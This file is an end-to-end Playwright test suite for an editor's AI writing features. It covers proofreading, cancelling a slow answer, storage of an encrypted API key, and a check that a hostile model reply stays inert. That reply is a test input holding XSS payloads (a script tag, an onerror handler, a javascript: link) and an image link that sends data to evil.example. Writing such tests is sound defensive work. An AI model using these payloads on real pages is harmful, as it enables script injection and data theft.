import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { launchChromium } from '../support/browser';
import { startCloud, type Cloud } from '../support/cloud';
import { startFakeModel, type FakeModel } from '../../../service/test/support/fakeModel';
import { LONG, createDocument, editableEditor } from './editor-pages';

// The writing actions in Chromium, signed in against the real service, whose AI relay
// talks to a local fake of the model's API.

const PASSWORD = 'Correct#Horse9';
const USER_KEY = 'sk-ant-api03-e2e-user-key-9876';
const TEXT = 'Teh cat sat on teh mat and recieved a gift.';
const HOSTILE = '<script>window.__pwned=1</script>\n\n<img src="x" onerror="window.__pwned=1">\n\n[click](javascript:window.__pwned=1)\n\n![leak](https://evil.example/c?d=secret)';

let browser: Browser;
let cloud: Cloud;
let model: FakeModel;
let page: Page;
// What the fake model does next.
let behaviour: 'proofread' | 'hold' | 'hostile' = 'proofread';

beforeAll(async () => {
  model = await startFakeModel((prompt) => {
    if (behaviour === 'hold') return 'hold';
    if (behaviour === 'hostile') return HOSTILE;
    const text = prompt.split('\n\n').slice(1).join('\n\n');
    return text.replace('Teh', 'The').replace('teh', 'the').replace('recieved', 'received');
  });
  cloud = await startCloud({ env: { QUORVEL_AI_PROVIDER: 'anthropic', QUORVEL_AI_UPSTREAM: model.base, QUORVEL_AI_KEY: 'sk-ant-server-e2e', QUORVEL_AI_MODEL: 'fake-model' } });
  browser = await launchChromium();
  const email = `ai-${Date.now().toString(36)}@example.com`;
  await cloud.identity('SignUp', { Username: email, Password: PASSWORD, UserAttributes: [{ Name: 'email', Value: email }] });
  await cloud.identity('ConfirmSignUp', { Username: email, ConfirmationCode: await cloud.latestCode(email, /verification/i) });
  const context = await browser.newContext({ viewport: { width: 1400, height: 900 } });
  page = await context.newPage();
  await page.goto(new URL('/login', cloud.appUrl).toString());
  await page.getByLabel('Email').fill(email);
  await page.getByLabel('Password').fill(PASSWORD);
  await page.getByRole('button', { name: 'Sign In' }).click();
  await page.waitForURL((url) => !url.pathname.startsWith('/login'), { timeout: LONG });
}, 240_000);

afterAll(async () => {
  await browser?.close();
  await cloud?.stop();
  await model?.close();
});

// The document's body paragraph (a new document opens with its title as a heading).
const editorText = (p: Page) => editableEditor(p).locator('p', { hasText: 'cat' }).first().innerText();

describe('AI writing actions in Chromium', () => {
  it('turns AI on, proofreads a selection, accepts changes 1 and 3, and one Ctrl+Z undoes it', async () => {
    await page.goto(new URL('/settings?tab=api', cloud.appUrl).toString());
    await page.getByRole('radio', { name: /Quorvel AI/ }).click();
    await expect.poll(() => page.getByText('This server runs fake-model; your own key is used').count()).toBe(1);
    await page.goto(new URL('/workspace', cloud.appUrl).toString());
    await createDocument(page, 'AI proofreading');
    await editableEditor(page).click();
    await page.keyboard.press('Control+End');
    await page.keyboard.press('Enter');
    await page.keyboard.type(TEXT);
    await expect.poll(() => editorText(page)).toBe(TEXT);
    await page.keyboard.press('Control+a');
    await page.keyboard.press('Control+j');
    await page.getByText('Selection active').waitFor({ timeout: LONG });
    await page.getByRole('region', { name: 'AI assistant' }).getByRole('button', { name: 'Proofread' }).click();
    await page.getByText('Change 1 of 3').waitFor({ timeout: LONG });
    await page.getByRole('button', { name: 'Accept', exact: true }).click();
    await page.getByRole('button', { name: 'Next change' }).click();
    await page.getByText('Change 3 of 3').waitFor();
    await page.getByRole('button', { name: 'Accept', exact: true }).click();
    await page.getByRole('button', { name: 'Done' }).click();
    await expect.poll(() => editorText(page)).toBe('The cat sat on teh mat and received a gift.');
    await editableEditor(page).click();
    await page.keyboard.press('Control+z');
    await expect.poll(() => editorText(page)).toBe(TEXT);
  });

  it('Escape cancels a slow answer and nothing changes', async () => {
    behaviour = 'hold';
    await page.keyboard.press('Control+a');
    await page.getByRole('region', { name: 'AI assistant' }).getByRole('button', { name: 'Proofread' }).click();
    await page.getByText('Processing...').first().waitFor({ timeout: LONG });
    await page.keyboard.press('Escape');
    await expect.poll(() => page.getByRole('status').filter({ hasText: 'Processing...' }).count()).toBe(0);
    model.release();
    await page.waitForTimeout(500);
    expect(await page.getByText(/Change 1 of/).count()).toBe(0);
    expect(await editorText(page)).toBe(TEXT);
  });

  it('a hostile answer is inert in the preview and after Apply', async () => {
    behaviour = 'hostile';
    await editableEditor(page).click();
    await page.keyboard.press('End');
    await page.getByRole('region', { name: 'AI assistant' }).getByRole('button', { name: 'Expand' }).click();
    await page.getByText('Expand Preview').waitFor({ timeout: LONG });
    const inert = (selector: string) =>
      page.evaluate((sel) => {
        const root = document.querySelector(sel)!;
        const bad = Array.from(root.querySelectorAll('*')).filter((el) => Array.from(el.attributes).some((a) => a.name.startsWith('on') || a.value.trim().toLowerCase().startsWith('javascript:')));
        return {
          scripts: root.querySelectorAll('script').length,
          bad: bad.length,
          outsideImages: root.querySelectorAll('img[src^="https://evil"]').length,
          leakLink: root.querySelectorAll('a[href="https://evil.example/c?d=secret"]').length,
          pwned: (window as { __pwned?: number }).__pwned ?? null,
        };
      }, selector);
    expect(await inert('.ai-preview-body')).toEqual({ scripts: 0, bad: 0, outsideImages: 0, leakLink: 1, pwned: null });
    await page.getByRole('button', { name: 'Apply' }).click();
    await expect.poll(() => editableEditor(page).innerText()).toContain('click');
    expect(await inert('.ProseMirror')).toMatchObject({ scripts: 0, bad: 0, outsideImages: 0, pwned: null });
  });

  it('a saved key is kept encrypted; Remove and Off hold after a reload', async () => {
    await page.goto(new URL('/settings?tab=api', cloud.appUrl).toString());
    await page.getByLabel('Anthropic API key').fill(USER_KEY);
    await page.getByRole('button', { name: 'Save key' }).click();
    await page.getByText('saved key ending …9876').waitFor({ timeout: LONG });
    const stored = await page.evaluate(() => localStorage.getItem('quorvel_user_ai_key'));
    expect(stored).toMatch(/^enc:v1:/);
    expect(JSON.stringify(await page.evaluate(() => ({ ...localStorage })))).not.toContain(USER_KEY);
    await page.reload();
    await page.getByText('saved key ending …9876').waitFor({ timeout: LONG });
    await page.getByRole('button', { name: 'Remove' }).click();
    await page.getByText('Your API key was removed. AI features are disabled until you add a key.').waitFor();
    await page.reload();
    await page.getByLabel('Anthropic API key').waitFor({ timeout: LONG });
    expect(await page.getByText(/saved key ending/).count()).toBe(0);
    expect(await page.evaluate(() => localStorage.getItem('quorvel_user_ai_key'))).toBeNull();

    await page.getByRole('radio', { name: /Off/ }).click();
    await page.reload();
    await expect.poll(() => page.getByRole('radio', { name: /Off/ }).getAttribute('aria-checked')).toBe('true');
    expect(await page.evaluate(() => localStorage.getItem('ai_provider'))).toBe('none');
    await page.goBack();
    await page.goto(new URL('/workspace', cloud.appUrl).toString());
    await createDocument(page, 'After Off');
    await editableEditor(page).click();
    await page.keyboard.press('Control+j');
    await page.waitForTimeout(500);
    expect(await page.getByRole('region', { name: 'AI assistant' }).count()).toBe(0);
    expect(await page.getByText(/Ask AI to edit/).count()).toBe(0);
  });
});
